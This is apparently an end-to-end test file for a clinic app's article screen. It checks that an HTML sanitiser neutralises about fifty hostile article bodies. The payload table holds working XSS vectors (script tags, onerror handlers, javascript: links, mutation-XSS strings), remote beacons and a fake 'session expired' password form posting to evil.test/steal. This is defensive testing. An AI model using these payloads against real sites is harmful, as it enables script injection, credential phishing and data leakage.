// Hostile article bodies, one per row, in the stand-in's real article answer
// on the real article screen. The page ignores the Content-Security-Policy
// here, so that the sanitiser alone must hold: nothing runs, nothing
// navigates the app, nothing reaches a foreign host, and the app keeps its
// look (the tab bar and the app bar stay on top and tappable).
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { pathOf, signedInPage, tab, visiblePage } from './support/app-page';
import { launchBrowser, phoneContext, screenshot } from './support/browser';

const knowledgeApi = inject('knowledgeUrl');
const assets = inject('knowledgeAssetsUrl');
const EVIL = 'https://evil.test';
const ARTICLE_TITLE = 'Регламент приема пациента';

/**
 * What becomes of the payload's "Нажмите": a link that opens a page beside
 * the app, plain text left without its link (a tap on it does nothing), or
 * nothing on the screen at all.
 */
type Tap = 'new page' | 'dead text' | 'gone';
/** [name, body, tap, where the page beside the app goes (the foreign host unless said)] */
const payloads: Array<[string, string, Tap?, string?]> = [
  ['script element', '<script>alert(1)</script>'],
  ['image error handler', '<img src="x" onerror="alert(1)">'],
  ['image load handler on an own image', `<img src="${assets}/images/face-zones.png" onload="alert(1)">`],
  ['svg load handler', '<svg onload="alert(1)"></svg>'],
  ['svg animate handler', '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"></animate></svg>'],
  ['body load handler', '<body onload="alert(1)">'],
  ['details toggle handler', '<details open ontoggle="alert(1)"><summary>и</summary></details>'],
  ['autofocus handler', '<input autofocus onfocus="alert(1)">'],
  ['javascript link', '<a href="javascript:alert(1)">Нажмите</a>', 'dead text'],
  ['mixed-case javascript link', '<a href="JaVaScRiPt:alert(1)">Нажмите</a>', 'dead text'],
  ['entity-encoded javascript link', '<a href="&#106;avascript:alert(1)">Нажмите</a>', 'dead text'],
  ['whitespace before javascript', '<a href=" &#9;javascript:alert(1)">Нажмите</a>', 'dead text'],
  ['data html link', '<a href="data:text/html,<script>alert(1)</script>">Нажмите</a>', 'dead text'],
  ['link into the same window', `<a href="${EVIL}/self" target="_self">Нажмите</a>`, 'new page'],
  ['link into the top window', `<a href="${EVIL}/top" target="_top">Нажмите</a>`, 'new page'],
  ['link with a ping beacon', `<a href="${EVIL}/page" ping="${EVIL}/ping">Нажмите</a>`, 'new page'],
  ['full-window link overlay', `<a href="${EVIL}/cover" style="display:block;position:fixed;inset:0;z-index:99999">Нажмите</a>`, 'new page'],
  ['svg link', `<svg width="300" height="40"><a href="${EVIL}/svg"><text x="4" y="20">Нажмите</text></a></svg>`],
  ['svg xlink', `<svg width="300" height="40"><a xlink:href="${EVIL}/xlink"><rect width="300" height="40"></rect></a></svg>`],
  ['svg image', `<svg><image href="${EVIL}/svg-image.png"></image></svg>`],
  ['svg use', `<svg><use href="${EVIL}/sprite.svg#a"></use></svg>`],
  ['mathml link', `<math><maction actiontype="statusline" xlink:href="${EVIL}/math">Нажмите</maction></math>`, 'gone'],
  ['image map', `<img src="${assets}/images/face-zones.png" alt="Схема" usemap="#m"><map name="m"><area shape="rect" coords="0,0,400,400" href="${EVIL}/area"></map>`],
  ['form posting a password', `<form action="${EVIL}/steal" method="post"><input type="password" name="p" value="x"><button>Нажмите</button></form>`, 'dead text'],
  [
    'session-expired overlay with a password form',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
      `<h1>Сеанс истёк</h1><form action="${EVIL}/steal"><input name="login"><input type="password" name="p"><button>Войти</button></form></div>`,
  ],
  ['sticky overlay', '<div style="position:sticky;top:0;height:2000px;z-index:99999;background:#000">Сеанс истёк</div>'],
  ['absolute overlay', '<div style="position:absolute;top:0;left:0;width:412px;height:915px;z-index:99999;background:#000">т</div>'],
  ['style element hiding the tab bar', '<style>ion-tab-bar{display:none !important} ion-header{display:none !important}</style>'],
  ['style element importing a sheet', `<style>@import url(${EVIL}/import.css);</style>`],
  ['linked style sheet', `<link rel="stylesheet" href="${EVIL}/sheet.css">`],
  ['remote image', `<img src="${EVIL}/beacon.png">`],
  ['protocol-relative image', '<img src="//evil.test/beacon2.png">'],
  ['remote srcset', `<img src="${assets}/images/face-zones.png" srcset="${EVIL}/2x.png 2x">`],
  ['css url background', `<div style="background-image:url(${EVIL}/bg.png);height:20px">ф</div>`],
  ['css image-set', `<div style="background-image:image-set('${EVIL}/set.png' 1x);height:20px">ф</div>`],
  ['css list image', `<ul style="list-style-image:url(${EVIL}/li.png)"><li>п</li></ul>`],
  ['table background', `<table background="${EVIL}/tb.png"><tr><td>я</td></tr></table>`],
  ['remote frame', `<iframe src="${EVIL}/frame.html" width="300" height="200"></iframe>`, 'new page'],
  ['inline frame document', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
  ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['video', `<video src="${EVIL}/v.mp4" poster="${EVIL}/poster.png" autoplay></video>`],
  ['audio', `<audio src="${EVIL}/a.mp3" autoplay></audio>`],
  ['object', `<object data="${EVIL}/o.swf"></object>`],
  ['embed', `<embed src="${EVIL}/e.swf">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`],
  // Without the base element the relative link stays on the app's own host.
  ['base element', `<base href="${EVIL}/"><a href="page">Нажмите</a>`, 'new page', `${new URL(inject('appUrl')).origin}/`],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>'],
  ['svg style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>"></a></style></svg>'],
  ['mathml table mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['nested form mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['template mutation', '<template><img src=x onerror=alert(1)></template><img src=x onerror=alert(2)>'],
];

let browser: Browser;
let context: BrowserContext;
let page: Page;
const dialogs: string[] = [];
/** The body the next article answer carries in place of its own. */
let body = '';
/** Foreign requests made by the app's page or its frames (pages the doctor opens beside it do not count). */
const foreign: string[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
  context = await phoneContext(browser, [], { bypassCSP: true });
  await context.route(`${EVIL}/**`, (route) => {
    let fromApp = false;
    try {
      fromApp = route.request().frame().page() === page;
    } catch {
      // A request of a service worker has no frame.
    }
    if (fromApp) foreign.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<title>Чужая страница</title>' });
  });
  // The stand-in's real article answer, with its body swapped in this
  // browser only (the stand-in is shared with other test files).
  await context.route(`${knowledgeApi}/articles`, async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { article: { text: string; tests: unknown[] } };
    answer.article.text = body;
    answer.article.tests = [];
    await route.fulfill({ response, json: answer });
  });
  page = await signedInPage(context);
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
});

/** The category with the article, reached by the tab as a doctor starting over would. */
async function openCategory() {
  await tab(page, 'Обучение').click();
  await visiblePage(page).getByRole('button', { name: 'Стандарты клиники' }).click();
  await visiblePage(page).getByText(ARTICLE_TITLE).waitFor();
}

afterAll(() => browser.close());

describe('hostile article bodies', () => {
  it.each(payloads.map(([name, html, tap, opens], i) => ({ name, html, tap, opens: opens ?? `${EVIL}/`, marker: `Проверка ${i + 1}` })))(
    '$name',
    async ({ name, html, tap, opens, marker }) => {
      body = `<p>${marker}</p>${html}`;
      await openCategory();
      await visiblePage(page).getByText(ARTICLE_TITLE).click();
      await visiblePage(page).getByText(marker).waitFor();
      const articlePath = pathOf(page);

      const target = visiblePage(page).getByText('Нажмите');
      if (tap === 'new page') {
        const [opened] = await Promise.all([context.waitForEvent('page'), visiblePage(page).getByRole('link', { name: /Нажмите|Открыть в новой вкладке/ }).click()]);
        await opened.waitForLoadState();
        expect(opened.url().startsWith(opens), opened.url()).toBe(true);
        await opened.close();
      } else if (tap === 'dead text') {
        await expect.poll(() => visiblePage(page).getByRole('link', { name: 'Нажмите' }).count()).toBe(0);
        await target.click();
      } else if (tap === 'gone') {
        await expect.poll(() => visiblePage(page).getByRole('link', { name: 'Нажмите' }).count()).toBe(0);
        expect(await target.isVisible()).toBe(false);
      }

      // Nothing ran, nothing went out, the app stayed where it was.
      await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r))));
      expect(dialogs).toEqual([]);
      expect(foreign).toEqual([]);
      expect(new URL(page.url()).origin).toBe(new URL(inject('appUrl')).origin);
      expect(pathOf(page)).toBe(articlePath);
      // No form fields for anyone to type into, and the app's own bars on top.
      expect(await visiblePage(page).getByRole('textbox').count()).toBe(0);
      expect(await visiblePage(page).getByRole('button', { name: /Войти/ }).count()).toBe(0);
      await visiblePage(page).locator('ion-title', { hasText: ARTICLE_TITLE }).waitFor();
      await tab(page, 'Главная').click({ trial: true, timeout: 5_000 });
      await tab(page, 'Обучение').click({ trial: true, timeout: 5_000 });
      if (name === 'session-expired overlay with a password form' || name === 'style element hiding the tab bar') {
        await screenshot(page, `article-payload-${name.replaceAll(' ', '-')}`);
      }
    },
  );
});
